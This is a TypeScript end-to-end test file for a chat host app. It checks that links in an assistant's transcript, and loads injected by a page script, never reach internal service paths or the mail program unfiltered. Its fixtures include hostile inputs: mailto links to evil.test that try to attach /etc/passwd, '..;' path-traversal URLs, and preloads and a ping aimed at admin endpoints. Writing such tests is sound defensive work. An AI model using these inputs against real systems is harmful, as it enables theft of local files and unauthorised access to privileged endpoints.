// Links the service writes, end to end: the whole host on the Chromium shell against the service
// double, with stand-ins for the system's opener and mail program that log what they are handed. In
// a conversation's transcript every link is clicked plainly, with Ctrl or Shift held, with the middle
// button and from the keyboard: a service path opens as a link and never reaches the service, a mail
// link reaches the system only by the host's rule (address, cc, bcc, subject and body), never by the
// browser's own mail handling, and a real file of the sandbox still previews. Prefetches, preloads of
// every kind and a link's ping that a script puts into the page reach no service path, while the
// page's own calls do.
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Locator } from 'playwright-core';
import { afterAll, describe, expect, it, vi } from 'vitest';
import { DOUBLE_ORG, DOUBLE_WORKSPACE } from '../service-double/scenario.js';
import type { ServiceDouble } from '../service-double/serviceDouble.js';
import { workspaceThreadAnswer } from '../service-double/threadAnswers.js';
import { watchRequests } from '../support/pageRequests.js';
import { SEEN, useSignedInHost } from '../support/signedInHost.js';
import { clickItem } from '../support/drawnMenus.js';
import { conversationRow } from '../support/sidebarTree.js';
import { waitUntil } from '../support/waitUntil.js';
import { patient } from '../support/patience.js';

// The longest a test in this file may take, grown by the run's patience.
vi.setConfig({ testTimeout: patient(120000) });

const dir = mkdtempSync(join(tmpdir(), 'vendaril-links-'));
mkdirSync(join(dir, 'bin'));
/** A stand-in program that logs each argument it is given on a line of its own. */
function standIn(name: string): () => string[] {
  const log = join(dir, `${name}.log`);
  writeFileSync(join(dir, 'bin', name), `#!/bin/sh\nfor a in "$@"; do printf '%s\\n' "$a" >> '${log}'; done\n`);
  chmodSync(join(dir, 'bin', name), 0o755);
  return () => {
    try {
      return readFileSync(log, 'utf8').split('\n').filter(Boolean);
    } catch {
      return [];
    }
  };
}
const handedToSystem = standIn('xdg-open');
const handedToMailProgram = standIn('xdg-email');

const THREAD = { id: 'thread_links', name: 'Results with links', createdAt: '2026-09-01T08:00:00Z' };
const DANGER = `/bff/api/orgs/${DOUBLE_ORG.id}/admin/danger/preview-link`;
const REPORT_LINK = `${DANGER}?x=/sandbox/file?&path=/workspace/report.txt`;
const DOTTED_FILE = `/bff/api/orgs/${DOUBLE_ORG.id}/workspaces/..;/threads/..;/sandbox/file?path=/workspace/report.txt`;

/** Each link of the answer: its text, its address and what the system is handed for it. */
const LINKS: Array<{ text: string; href: string; handed: (appUrl: string) => string }> = [
  { text: 'report.txt', href: REPORT_LINK, handed: (appUrl) => `${appUrl}${REPORT_LINK}` },
  { text: 'dotted.txt', href: DOTTED_FILE, handed: (appUrl) => `${appUrl}${DOTTED_FILE}` },
  { text: 'Loud web', href: 'HTTPS://Elsewhere.test/Report', handed: () => 'https://elsewhere.test/Report' },
  { text: 'Loud mail', href: 'MAILTO:a@evil.test?SUBJECT=x', handed: () => 'mailto:a@evil.test?subject=x' },
  {
    text: 'Mail one',
    href: 'mailto:a@evil.test?subject=x&attach=/etc/passwd',
    handed: () => 'mailto:a@evil.test?subject=x',
  },
  {
    text: 'Mail two',
    href: 'mailto:a@evil.test?Attach=/etc/passwd&cc=b@evil.test',
    handed: () => 'mailto:a@evil.test?cc=b@evil.test',
  },
  {
    text: 'Mail three',
    href: 'mailto:a@evil.test?ATTACH=/etc/passwd&body=hi',
    handed: () => 'mailto:a@evil.test?body=hi',
  },
  {
    text: 'Mail four',
    href: 'mailto:a@evil.test?attachment=/etc/passwd&bcc=c@evil.test',
    handed: () => 'mailto:a@evil.test?bcc=c@evil.test',
  },
  {
    text: 'Mail five',
    href: 'mailto:?to=a@evil.test&attach=/etc/passwd&subject=y',
    handed: () => 'mailto:a@evil.test?subject=y',
  },
];

const ANSWER = [
  'Here is what I found:',
  '',
  ...LINKS.map((link) => `- [${link.text}](${link.href})`),
  '- [figures.txt](/workspace/figures.txt)',
].join('\n');

function prepare(double: ServiceDouble): void {
  double.conversations.sandboxFiles.set('/workspace/figures.txt', {
    contentType: 'text/plain',
    body: Buffer.from('Quarterly figures: 42 permits renewed.'),
  });
  const node = { ...THREAD, status: 'Active', lastActivityAt: THREAD.createdAt, createdBy: null };
  double.answerGraphql('WorkspaceThreads', {
    data: {
      organisation: {
        id: DOUBLE_ORG.id,
        workspace: { ...DOUBLE_WORKSPACE, workers: [], threads: { totalCount: 1, edges: [{ node }] } },
      },
    },
  });
  double.answerGraphql('WorkspaceThread', workspaceThreadAnswer(THREAD));
  double.conversations.runs
    .thread(THREAD.id)
    .values.messages.push(
      { id: 'm1', type: 'human', role: 'user', content: 'Where are the results?' },
      { id: 'm2', type: 'ai', role: 'assistant', content: ANSWER },
    );
}

const host = useSignedInHost('linux', { prepare, desktopEnv: { PATH: join(dir, 'bin') } });
const page = () => host().page();
const asked = (part: string) =>
  host()
    .double()
    .requests.filter((request) => request.path.includes(part));

afterAll(() => rmSync(dir, { recursive: true, force: true }));

const GESTURES: Array<[string, (link: Locator) => Promise<void>]> = [
  ['a plain click', (link) => link.click(SEEN)],
  ['a Ctrl-click', (link) => link.click({ ...SEEN, modifiers: ['Control'] })],
  ['a Shift-click', (link) => link.click({ ...SEEN, modifiers: ['Shift'] })],
  ['a middle click', (link) => link.click({ ...SEEN, button: 'middle' })],
  ['Shift+Enter on the focused link', (link) => link.press('Shift+Enter', SEEN)],
];

describe('links in a transcript', () => {
  it('go by the host rule whatever the gesture, and never reach a service path', async () => {
    await (await conversationRow(page(), THREAD.id)).click();
    const transcript = page().locator('.vd-chat .vd-transcript');
    const appUrl = host().double().origin;
    // What the system's opener was handed in tests before stays in its log.
    const earlier = handedToSystem().length;
    const handed = () => handedToSystem().slice(earlier);
    const expected: string[] = [];
    for (const link of LINKS) {
      for (const [gesture, act] of GESTURES) {
        await act(transcript.getByRole('link', { name: link.text }));
        expected.push(link.handed(appUrl));
        await waitUntil(
          () => handed().length >= expected.length,
          `the system's opener to be handed ${link.text} after ${gesture} (it has ${JSON.stringify(handed())})`,
          SEEN.timeout,
        );
        expect(handed()).toEqual(expected);
      }
    }
    expect(handedToMailProgram()).toEqual([]);
    expect(asked('admin/danger')).toEqual([]);
    expect(asked('..;')).toEqual([]);
    expect(await page().getByText('Quarterly figures').count()).toBe(0);
    expect(page().context().pages()).toHaveLength(1);
  });

  it('send a service link from "Open link in browser" to where a plain click sends it, never to the gateway', async () => {
    await (await conversationRow(page(), THREAD.id)).click();
    const transcript = page().locator('.vd-chat .vd-transcript');
    const before = handedToSystem().length;
    await transcript.getByRole('link', { name: 'report.txt' }).click({ ...SEEN, button: 'right' });
    await clickItem(page(), 'Open link in browser');
    await waitUntil(
      () => handedToSystem().length > before,
      `the system's opener to be handed the link from the context menu (it has ${JSON.stringify(handedToSystem())})`,
      SEEN.timeout,
    );
    expect(handedToSystem().slice(before)).toEqual([LINKS[0]!.handed(host().double().origin)]);
    expect(asked('admin/danger')).toEqual([]);
  });

  it('still preview a real file of the sandbox, whatever the gesture', async () => {
    const transcript = page().locator('.vd-chat .vd-transcript');
    for (const [, act] of GESTURES) {
      await act(transcript.getByRole('link', { name: 'figures.txt' }));
      await page().getByText('Quarterly figures: 42 permits renewed.').waitFor(SEEN);
      await page().locator('#vd-chat-preview').getByRole('button', { name: 'Close' }).click(SEEN);
      await page()
        .getByText('Quarterly figures: 42 permits renewed.')
        .waitFor({ ...SEEN, state: 'detached' });
    }
    const paths = asked('/sandbox/file').map((request) => new URL(request.path, 'https://x').searchParams.get('path'));
    expect(new Set(paths)).toEqual(new Set(['/workspace/figures.txt']));
    expect(page().context().pages()).toHaveLength(1);
  });
});

/** Every kind of load a script can ask the browser for by markup, each for a service path of its own. */
const PRELOAD_AS = ['fetch', 'script', 'style', 'image', 'font', 'track', 'audio', 'video', 'document', 'worker'];
const CROSS_ORIGIN = [null, 'anonymous', 'use-credentials'];

describe('loads a script puts into the page', () => {
  it('prefetches, preloads of every kind and mode, module preloads and a ping reach no service path', async () => {
    // The page's own call of a test before reached the service; none of this test's may.
    const earlier = asked('/admin/').length;
    const requests = await watchRequests(page());
    const admin = (what: string) => `/bff/api/orgs/${DOUBLE_ORG.id}/admin/${what}`;
    const links: Array<{ rel: string; href: string; as?: string; crossOrigin?: string | null }> = [
      { rel: 'prefetch', href: admin('prefetched') },
      { rel: 'modulepreload', href: admin('modulepreloaded') },
      ...PRELOAD_AS.flatMap((as) =>
        CROSS_ORIGIN.map((crossOrigin) => ({
          rel: 'preload',
          href: admin(`preloaded-${as}-${crossOrigin ?? 'none'}`),
          as,
          crossOrigin,
        })),
      ),
    ];
    // The host's type-check has no DOM, so the script is written as the page runs it.
    await page().evaluate(`(() => {
      for (const { rel, href, as, crossOrigin } of ${JSON.stringify(links)}) {
        const element = document.createElement('link');
        element.rel = rel;
        element.href = href;
        if (as) element.as = as;
        if (crossOrigin) element.crossOrigin = crossOrigin;
        document.head.append(element);
      }
      const anchor = document.createElement('a');
      anchor.href = '#pinged';
      anchor.ping = ${JSON.stringify(admin('pinged'))};
      document.body.append(anchor);
      anchor.click();
    })()`);
    // The browser asks for most of these; each one it asks for must be refused.
    const awaited = [admin('prefetched'), admin('modulepreloaded'), admin('pinged'), admin('preloaded-fetch-none')];
    await waitUntil(
      () => awaited.every((path) => requests.urls.some((url) => url.endsWith(path))),
      `the browser to ask for ${awaited.join(', ')} (it asked for ${JSON.stringify(requests.urls)})`,
      SEEN.timeout,
    );
    const sent = requests.urls.filter((url) => url.includes('/admin/'));
    await requests.stop();
    expect(sent.length).toBeGreaterThanOrEqual(awaited.length);
    expect(asked('/admin/').slice(earlier)).toEqual([]);
  });

  it("lets the page's own calls through", async () => {
    const answer = await page().evaluate(
      `fetch(${JSON.stringify(`/bff/api/orgs/${DOUBLE_ORG.id}/admin/own-call`)}).then((reply) => reply.status)`,
    );
    expect(answer).not.toBe(403);
    expect(asked('/admin/own-call')).toHaveLength(1);
  });
});
